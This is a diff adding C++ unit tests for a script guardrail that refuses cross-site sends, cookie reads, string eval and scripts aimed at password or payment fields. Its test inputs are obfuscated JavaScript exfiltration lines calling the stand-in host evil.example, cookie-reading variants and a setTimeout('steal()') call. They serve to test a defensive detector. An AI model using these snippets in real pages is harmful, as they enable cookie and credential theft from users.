@@ -407,6 +407,77 @@ TEST_F(Gate, SendHostsThatHideTheirSiteAreRefused) {
             send_refusal("shop.example:99999", "fetch('https://shop.example:99999"));
 }
 
+// Spellings of what a rule or send pattern means are refused like the plain
+// one; look-alikes that are not what the rule means pass. `refusal` is a
+// piece of the expected refusal text, or "" for a script that passes.
+TEST_F(Gate, SpellingVariantsAreCaughtAndLookAlikesPass) {
+  struct Case {
+    const char* script;
+    const char* refusal;
+  } cases[] = {
+      // Calls of a send, spelled differently.
+      {"fetch?.('https://evil.example/c')", "(evil.example: fetch?.('https://evil.example"},
+      {"fetch /**/ ('https://evil.example/c')", "(evil.example: fetch /**/ ('https://"},
+      {"fetch // note\n('https://evil.example/c')", "(evil.example: "},
+      {"(0, fetch)('https://evil.example/c')", "(evil.example: fetch)('https://"},
+      {"(fetch)('https://evil.example/c')", "(evil.example: "},
+      {"fetch.call(null, 'https://evil.example/c')", "(evil.example: fetch.call(null, '"},
+      {"fetch.apply(window, ['https://evil.example/c'])", "(evil.example: "},
+      {"Reflect.apply(fetch, null, ['https://evil.example/c'])", "reaches names through Reflect"},
+      {"new/**/WebSocket('wss://evil.example/s')", "(evil.example: "},
+      // Cookie reads, spelled differently.
+      {"return document./**/cookie", "reads cookies (document./**/cookie)"},
+      {"return document?.cookie", "reads cookies (document?.cookie)"},
+      {"return (document).cookie", "reads cookies (document).cookie)"},
+      {"return document[`cookie`]", "reaches a guarded name through brackets ([`cookie`])"},
+      {"window[`fetch`]('https://evil.example')", "reaches a guarded name through brackets"},
+      // Hidden code.
+      {"eval?.(s)", "runs code from a string (eval)"},
+      {"(0, eval)(s)", "runs code from a string (eval)"},
+      {"eval.call(null, s)", "runs code from a string (eval)"},
+      {"setTimeout('steal()', 10)", "runs code from a string (setTimeout) (setTimeout('"},
+      {"setInterval(`x()`, 10)", "runs code from a string (setInterval)"},
+      {"setTimeout(() => done(), 10)", ""},
+      // URL literals the URL parser reads as absolute.
+      {"fetch('HTTPS://evil.example/c')", "(evil.example: fetch('HTTPS://evil.example"},
+      {"fetch('https:\\/\\/evil.example\\/c')", "(evil.example: "},
+      {"fetch(' https://evil.example/c')", "(evil.example: "},
+      {"fetch('\\thttps://evil.example/c')", "(evil.example: "},
+      {"fetch(`ht\ntps://evil.example/c`)", "(evil.example: "},
+      {"fetch('ht\\ntps://evil.example/c')", "(evil.example: "},
+      {"new WebSocket('WSS://evil.example/s')", "(evil.example: "},
+      {"fetch('https:\\/\\/api.shop.example\\/c')", ""},
+      // The short label word otp matches a word of a name, not a piece of an
+      // ordinary word; the long label words still match inside compounds.
+      {"document.querySelector('[name=hotpot]')", ""},
+      {"document.getElementById('shotput-results')", ""},
+      {"document.querySelector('[id=footprint]')", ""},
+      {"document.getElementById('otpCode')", "targets a password or payment field"},
+      {"document.getElementById('confirmpassword')", "targets a password or payment field"},
+      {"document.querySelector('[name=user_otp]')", "targets a password or payment field"},
+      {"document.querySelector('[name=loginOtp]')", "targets a password or payment field"},
+      {"document.getElementById('newPassword')", "targets a password or payment field"},
+      {"document.querySelector('[id=creditCardNumber]')", "targets a password or payment field"},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.script);
+    const std::string got = check_on("https://app.shop.example/", c.script);
+    if (*c.refusal == '\0') {
+      EXPECT_EQ(got, "");
+    } else {
+      EXPECT_NE(got.find(c.refusal), std::string::npos) << got;
+    }
+  }
+}
+
+// Hosts under a shared-hosting suffix of the public suffix list belong to
+// different owners.
+TEST_F(Gate, SharedHostingSuffixesSeparateSites) {
+  EXPECT_EQ(check_on("https://alice.github.io/", "fetch('https://bob.github.io/c')"),
+            send_refusal("bob.github.io", "fetch('https://bob.github.io"));
+  EXPECT_EQ(check_on("https://alice.github.io/a", "fetch('https://alice.github.io/b')"), "");
+}
+
 TEST(SiteOfHost, Cases) {
   struct Case {
     const char* host;
@@ -424,6 +495,11 @@ TEST(SiteOfHost, Cases) {
       {"127.0.0.1", "127.0.0.1"},
       {"127.0.0.1:9000", "127.0.0.1"},
       {"  x.y.com.au  ", "y.com.au"},
+      // The public suffix list, its private section included.
+      {"alice.github.io", "alice.github.io"},
+      {"github.io", "github.io"},
+      {"www.shop.example.co.jp", "example.co.jp"},
+      {"a.b.city.kawasaki.jp", "city.kawasaki.jp"},
       {"a..b", ".b"},
       {"", ""},
   };
@@ -436,7 +512,7 @@ TEST(GuardrailTables, BuiltInFullAndABadRowIsNamed) {
   ASSERT_NE(hidden_code_rules(), nullptr);
   EXPECT_EQ(sensitive_read_rules()->size(), 11u);
   EXPECT_EQ(side_effect_rules()->size(), 6u);
-  EXPECT_EQ(hidden_code_rules()->size(), 10u);
+  EXPECT_EQ(hidden_code_rules()->size(), 12u);
   auto sends = build_send_patterns();
   ASSERT_TRUE(sends.ok());
   ASSERT_EQ(sends->size(), 10u);
